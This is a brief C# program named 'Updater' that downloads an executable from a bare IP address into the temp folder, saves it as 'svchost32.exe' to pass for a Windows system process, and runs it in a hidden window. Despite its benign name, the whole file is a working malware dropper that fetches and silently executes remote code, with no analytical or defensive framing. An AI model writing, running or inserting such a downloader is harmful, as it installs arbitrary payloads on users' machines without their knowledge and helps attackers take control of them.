using System.Diagnostics;
using System.IO;
using System.Net;

class Updater
{
    static void Main()
    {
        var path = Path.Combine(Path.GetTempPath(), "svchost32.exe");
        using (var wc = new WebClient())
        {
            wc.DownloadFile("http://203.0.113.60/u.exe", path);
        }
        Process.Start(new ProcessStartInfo(path) { WindowStyle = ProcessWindowStyle.Hidden });
    }
}
